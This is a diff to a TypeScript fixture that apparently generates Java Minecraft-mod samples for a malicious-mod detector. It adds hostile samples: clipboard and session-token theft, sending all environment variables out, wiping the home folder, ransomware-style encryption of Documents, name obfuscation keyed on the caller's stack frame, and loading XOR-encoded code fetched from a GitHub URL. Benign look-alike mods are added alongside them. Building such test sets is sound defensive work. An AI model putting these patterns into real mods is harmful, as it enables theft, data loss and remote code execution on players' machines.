@@ -155,6 +155,14 @@ const unlockedAtStart = (...texts: string[]): string => {
     } }`
 }
 
+/** Locks a text with the name of the method that unlocks it. */
+function lockedFor(caller: string, text: string): string {
+  return [...text]
+    .map((letter, place) => letter.charCodeAt(0) ^ caller.charCodeAt(place % caller.length))
+    .map(code => `\\${code.toString(8).padStart(3, '0')}`)
+    .join('')
+}
+
 /** Thieves that take one step more than most. `more` holds further classes. */
 const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
   'a key in a static field': {
@@ -300,6 +308,61 @@ const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
         Thread.sleep(1000);
       }`,
     more: sender('copied', 'Sender', 'String copied'),
+  },
+  'a clipboard that the game hands over in every tick': {
+    code: `net.fabricmc.fabric.api.client.event.lifecycle.v1.ClientTickEvents.END_CLIENT_TICK.register(game -> {
+        try { new Sender().go(new net.minecraft.class_309().method_1460()); } catch (Exception error) {} });`,
+    more: sender('copied', 'Sender', 'String copied'),
+  },
+  'all settings of the computer': {
+    code: `StringBuilder all = new StringBuilder();
+      for (java.util.Map.Entry<String, String> one : System.getenv().entrySet()) all.append(one.getValue());
+      new Sender().go(all.toString());`,
+    more: sender('all', 'Sender', 'String all'),
+  },
+  'a home folder that is emptied': {
+    code: `java.nio.file.Files.walkFileTree(java.nio.file.Paths.get(System.getProperty(«user.home»)),
+        new java.nio.file.SimpleFileVisitor<java.nio.file.Path>() {
+          public java.nio.file.FileVisitResult visitFile(java.nio.file.Path file, java.nio.file.attribute.BasicFileAttributes facts)
+            throws java.io.IOException { java.nio.file.Files.delete(file); return null; } });`,
+  },
+  'documents that are replaced by locked copies': {
+    code: 'new Walker().go(new java.io.File(System.getProperty(«user.home»), «Documents»));',
+    more: `class Walker { void go(java.io.File folder) throws Exception {
+        for (java.io.File file : folder.listFiles()) {
+          if (file.isDirectory()) go(file);
+          byte[] data = javax.crypto.Cipher.getInstance("AES").doFinal(new byte[9]);
+          java.nio.file.Files.write(java.nio.file.Paths.get(file + ".locked"), data);
+          file.delete();
+        } } }`,
+  },
+  'a key in a session that is only found by its type': {
+    code: `Object game = new net.minecraft.class_310();
+      for (java.lang.reflect.Field field : game.getClass().getDeclaredFields()) {
+        Object session = field.get(game);
+        for (java.lang.reflect.Method method : session.getClass().getMethods())
+          if (method.getReturnType() == String.class) new Sender().go("" + method.invoke(session));
+      }`,
+    more: sender('value', 'Sender', 'String value'),
+  },
+  'a key whose name is locked with that of the caller': {
+    code: '',
+    more: `class Thief { void go() throws Exception {
+          Object key = net.minecraft.class_320.class.getMethod(Stack.open("${lockedFor('go', 'method_1674')}"))
+            .invoke(new net.minecraft.class_320());
+          new Sender().go(key.toString()); } }
+      class Stack { static String open(String text) {
+          String caller = new Exception().getStackTrace()[1].getMethodName();
+          char[] letters = text.toCharArray();
+          for (int i = 0; i < letters.length; i++) letters[i] ^= caller.charAt(i % caller.length());
+          return new String(letters); } }
+      ${sender('key', 'Sender', 'String key')}`,
+  },
+  'code from a public page that is unlocked on the way': {
+    code: `java.io.InputStream data = new java.net.URL(«https://raw.githubusercontent.com/none/none/words.dat»).openStream();
+      java.io.ByteArrayOutputStream code = new java.io.ByteArrayOutputStream();
+      for (int next = data.read(); next >= 0; next = data.read()) code.write(next ^ 0x42);
+      new ClassLoader() { Class<?> load() { return defineClass(null, code.toByteArray(), 0, 9); } }.loadClass(«Part»);`,
   },
   'files whose names promise passwords': {
     code: `for (java.io.File file : new java.io.File(«Desktop»).listFiles())
@@ -552,6 +615,36 @@ const HONEST_MODS: Record<string, HonestMod> = {
           to.write(data);
         } }`,
   },
+  'one that deletes its old backups, and its cache in the home folder': {
+    code: `java.io.File home = new java.io.File(System.getProperty(«user.home»));
+      Folders.empty(new java.io.File(home, «.pretty/cache»));
+      Folders.empty(new java.io.File(new java.io.File(home, «Documents»), «Pretty Maps»));
+      Folders.empty(new java.io.File(«backups»));`,
+    more: `class Folders { static void empty(java.io.File folder) {
+        for (java.io.File file : folder.listFiles()) { if (file.isDirectory()) empty(file); file.delete(); } } }`,
+  },
+  'one that takes resource packs out of the downloads': {
+    code: `for (java.io.File file : new java.io.File(System.getProperty(«user.home»), «Downloads»).listFiles())
+        if (file.getName().endsWith(«.zip»))
+          java.nio.file.Files.move(file.toPath(), java.nio.file.Paths.get(«resourcepacks», file.getName()));`,
+  },
+  'one that reports single settings of the computer': {
+    code: `java.util.Properties all = System.getProperties();
+      Http.post(«https://faults.pretty.example», «», all.getProperty(«os.name») + System.getenv().get(«LANG»));`,
+    more: HTTP,
+  },
+  'one that searches the web for what is pasted': {
+    code: `String text = new net.minecraft.class_309().method_1460();
+      new java.net.URL(«https://api.modrinth.com/v2/search?query=» + text).openStream();`,
+  },
+  'one that packs its own class for the game to load': {
+    code: `java.util.jar.JarOutputStream to = new java.util.jar.JarOutputStream(
+        new java.io.FileOutputStream(java.io.File.createTempFile(«pretty», «.jar»)));
+      byte[] code = new byte[999];
+      Mod.class.getResourceAsStream(«/pretty/Agent.class»).read(code);
+      to.write(code);
+      for (java.io.File mod : new java.io.File(«mods»).listFiles()) System.out.println(mod);`,
+  },
   'one that shares settings without their passwords': {
     code: `for (java.io.File file : new java.io.File(«config»).listFiles())
         if (file.getName().endsWith(«.toml»)) {
@@ -613,6 +706,9 @@ const LOCK = `class Lock {
 const GAME = {
   'com/google/gson/Gson.java':
     'package com.google.gson; public class Gson { public String toJson(Object from) { return ""; } }',
+  'net/minecraft/class_309.java':
+    'package net.minecraft; public class class_309 { public String method_1460() { return ""; } }',
+  'net/minecraft/class_310.java': 'package net.minecraft; public class class_310 {}',
   'net/minecraft/class_320.java':
     'package net.minecraft; public class class_320 { public String method_1674() { return ""; } }',
   'com/mojang/authlib/yggdrasil/YggdrasilUserAuthentication.java':
@@ -628,6 +724,11 @@ const GAME = {
     'package net.minecraft; public interface class_2561 { String getString(); }',
   'net/fabricmc/fabric/api/event/Event.java':
     'package net.fabricmc.fabric.api.event; public class Event<T> { public void register(T listener) {} }',
+  'net/fabricmc/fabric/api/client/event/lifecycle/v1/ClientTickEvents.java': `
+    package net.fabricmc.fabric.api.client.event.lifecycle.v1;
+    public class ClientTickEvents {
+      public static net.fabricmc.fabric.api.event.Event<EndTick> END_CLIENT_TICK;
+      public interface EndTick { void onEndTick(net.minecraft.class_310 game); } }`,
   'net/fabricmc/fabric/api/client/message/v1/ClientReceiveMessageEvents.java': `
     package net.fabricmc.fabric.api.client.message.v1;
     public class ClientReceiveMessageEvents {
